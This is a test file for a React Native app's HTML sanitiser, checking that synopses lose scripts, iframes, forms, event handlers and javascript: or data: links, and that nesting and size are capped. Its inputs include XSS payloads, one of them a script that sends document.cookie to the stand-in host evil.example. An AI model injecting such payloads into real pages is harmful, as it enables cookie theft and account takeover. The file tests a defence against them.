/*
 * Runs HTML synopses through the parse options the renderer uses and checks what survives. One
 * group writes the parsed tree back as HTML and compares it with the expected markup; the next
 * feeds in very deep or very large documents to check the limits while their text stays whole. The
 * last group renders the SanitizedHtml component and presses its links, with the URL opener
 * replaced by a mock that records the addresses. The mock is shared by the tests of that group, so
 * its record is emptied before each one.
 */
import { fireEvent, render, screen } from '@testing-library/react-native';
import React from 'react';
import { NodeWithChildren, TRenderEngine, domNodeToHTMLString, type Node } from 'react-native-render-html';

import { urlHandler } from '../../../Navigation/urlHandler';
import { MAX_HTML_DEPTH, MAX_HTML_ELEMENTS, sanitizingParseOptions } from '../htmlSanitizing';
import { SanitizedHtml } from '../SanitizedHtml';

// Jest lifts this call above the imports, so the components under test get the mock too and a
// pressed link is recorded instead of opened.
jest.mock('../../../Navigation/urlHandler', () => ({ urlHandler: { openUrl: jest.fn() } }));

/**
 * The same function object that the mock factory made, cast so that its recorded calls can be read
 * and cleared.
 */
const openUrl = urlHandler.openUrl as jest.Mock;

/** The document as the renderer reads it, written back as HTML. */
function sanitized(html: string): string {
  // The engine gets the very options object exported for the renderer, so dropping nodes, cleaning
  // attributes and limiting size run here in their usual order.
  const engine = new TRenderEngine(sanitizingParseOptions);
  return engine
    .parseDocument(html)
    .children.map((node) => domNodeToHTMLString(node))
    .join('')
    .replace(/<\/?body>/g, '');
}

describe('synopsis sanitising', () => {
  // Each row holds a case name, the input and the exact markup expected. Comparing whole strings
  // means that a leftover attribute or an empty leftover tag fails the case as well.
  test.each([
    ['script', '<p>Oi</p><script>fetch("https://evil.example/?c="+document.cookie)</script>', '<p>Oi</p>'],
    ['upper-case, unclosed script', '<p>Oi</p><SCRIPT>alert(1)<p>still script</p>', '<p>Oi</p>'],
    ['style element', '<style>p{display:none}</style><p>Oi</p>', '<p>Oi</p>'],
    [
      'iframe with content',
      '<iframe src="https://evil.example"><p>dentro</p></iframe><p>Oi</p>',
      '<p>Oi</p>',
    ],
    ['script inside svg', '<svg><script>alert(1)</script></svg><p>Oi</p>', '<p>Oi</p>'],
    ['object and void embed', '<object data="x.swf"><embed src="x.swf"></object><p>Oi</p>', '<p>Oi</p>'],
    [
      'form and input',
      '<form action="https://evil.example"><input name="senha"></form><p>Oi</p>',
      '<p>Oi</p>',
    ],
    [
      'meta refresh and base',
      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:"><p>Oi</p>',
      '<p>Oi</p>',
    ],
    ['comment', '<!-- <script>alert(1)</script> --><p>Oi</p>', '<p>Oi</p>'],
    [
      'event, style and class attributes',
      '<p onclick="steal()" style="color:red" class="x" id="y">Oi</p>',
      '<p>Oi</p>',
    ],
    ['javascript link', '<a href="javascript:alert(1)" onmouseover="x()">link</a>', '<a>link</a>'],
    ['mixed-case javascript link', '<a href=" JaVaScRiPt:alert(1)">link</a>', '<a>link</a>'],
    ['data link', '<a href="data:text/html,<script>alert(1)</script>">link</a>', '<a>link</a>'],
    [
      'picture from a non-web source',
      '<img src="javascript:alert(1)"><img src="x" onerror="alert(1)"><p>Oi</p>',
      '<p>Oi</p>',
    ],
    [
      'picture from the web, handler dropped',
      '<img src="https://taluz.tv/a.png" onerror="alert(1)" alt="A">',
      '<img src="https://taluz.tv/a.png" alt="A"></img>',
    ],
    [
      'web and app links kept',
      '<a href="https://taluz.tv/loja">loja</a><a href="taluz://taluz.tv/videos/7">ep</a>',
      '<a href="https://taluz.tv/loja">loja</a><a href="taluz://taluz.tv/videos/7">ep</a>',
    ],
    [
      'plain formatting kept',
      '<p>Com <strong>Ana</strong> e <em>Bia</em>.</p>',
      '<p>Com <strong>Ana</strong> e <em>Bia</em>.</p>',
    ],
  ])('%s', (_case, html, expected) => {
    expect(sanitized(html)).toBe(expected);
  });
});

/**
 * Wraps one "x" in the given number of equal tags: nested(2) gives <div><div>x</div></div>.
 */
const nested = (levels: number, tag = 'div') => `<${tag}>`.repeat(levels) + 'x' + `</${tag}>`.repeat(levels);

describe('nesting and size are bounded', () => {
  // Measures the deepest node, text included, counting the document's direct children as 1. It
  // keeps its own stack instead of calling itself, so a tree that had not been cut would give a
  // large number rather than overflow the call stack.
  const depthOf = (html: string) => {
    const engine = new TRenderEngine(sanitizingParseOptions);
    let deepest = 0;
    const pending: [Node, number][] = engine.parseDocument(html).children.map((node) => [node, 1]);
    while (pending.length > 0) {
      const [node, depth] = pending.pop()!;
      deepest = Math.max(deepest, depth);
      if (node instanceof NodeWithChildren)
        for (const child of node.children) pending.push([child, depth + 1]);
    }
    return deepest;
  };

  test.each([
    ['1500 divs', nested(1500), 'x'],
    ['1000 nested bold spans', nested(1000, 'b'), 'x'],
    ['50 list levels with text on each', '<ul><li>a'.repeat(50) + '</li></ul>'.repeat(50), 'a'.repeat(50)],
  ])('%s keep their text, cut to the depth the renderer can draw', (_case, html, text) => {
    const cut = sanitized(html);
    // The bound is a little above MAX_HTML_DEPTH because depthOf counts text nodes too: the text
    // that replaces an element below the limit sits one level under the last element kept.
    expect(depthOf(html)).toBeLessThanOrEqual(MAX_HTML_DEPTH + 2);
    // With the tags taken out, the text must be unchanged. In the list case this also proves that
    // the 50 letters keep their order when the lower levels are folded into one text.
    expect(cut.replace(/<[^>]*>/g, '')).toBe(text);
  });

  test('elements past the limit become their text', () => {
    // Two elements per copy, so twice the limit. limitDocument counts a row of siblings before it
    // goes into them: the 2000 paragraphs use up the limit and each <b> inside becomes the plain
    // text "ab".
    const html = '<p><b>ab</b></p>'.repeat(MAX_HTML_ELEMENTS);
    const cut = sanitized(html);
    expect(cut.match(/<(p|b)>/g)?.length).toBe(MAX_HTML_ELEMENTS);
    expect(cut.replace(/<[^>]*>/g, '')).toBe('ab'.repeat(MAX_HTML_ELEMENTS));
  });

  test('a deeply nested synopsis draws its text', async () => {
    // The short paragraph beside the 1500 nested divs shows that cutting one branch leaves its
    // neighbour drawn.
    render(<SanitizedHtml width={320} html={`<p>Sinopse</p>${nested(1500)}`} />);
    expect(await screen.findByText('Sinopse')).toBeTruthy();
    expect(screen.getByText('x')).toBeTruthy();
  });
});

describe('SanitizedHtml', () => {
  // Without this, presses from an earlier test would still be in the record and break the checks
  // on the calls.
  beforeEach(() => openUrl.mockClear());

  test('draws the text and follows only web and app links', async () => {
    render(
      <SanitizedHtml
        width={320}
        html={
          '<p>Veja <a href="javascript:alert(1)">isto</a>, <a href="https://taluz.tv/loja">a loja</a> e ' +
          '<a href="taluz://taluz.tv/videos/7">o episódio</a>.</p><script>alert(1)</script>'
        }
      />,
    );
    expect(screen.queryByText(/alert/)).toBeNull();

    // The link text is still drawn after its href is removed, so it can be found and pressed, but
    // the press must lead nowhere.
    fireEvent.press(await screen.findByText('isto'));
    expect(openUrl).not.toHaveBeenCalled();

    fireEvent.press(screen.getByText('a loja'));
    fireEvent.press(screen.getByText('o episódio'));
    // Compares the full list of calls, so an extra call, a changed address or a different order
    // fails.
    expect(openUrl.mock.calls).toEqual([['https://taluz.tv/loja'], ['taluz://taluz.tv/videos/7']]);
  });

  test.each([null, undefined, '', '   '])('draws nothing for %p', (html) => {
    // toJSON gives null when nothing at all was rendered; an empty wrapper view would already fail
    // this.
    const { toJSON } = render(<SanitizedHtml html={html} width={320} />);
    expect(toJSON()).toBeNull();
  });
});
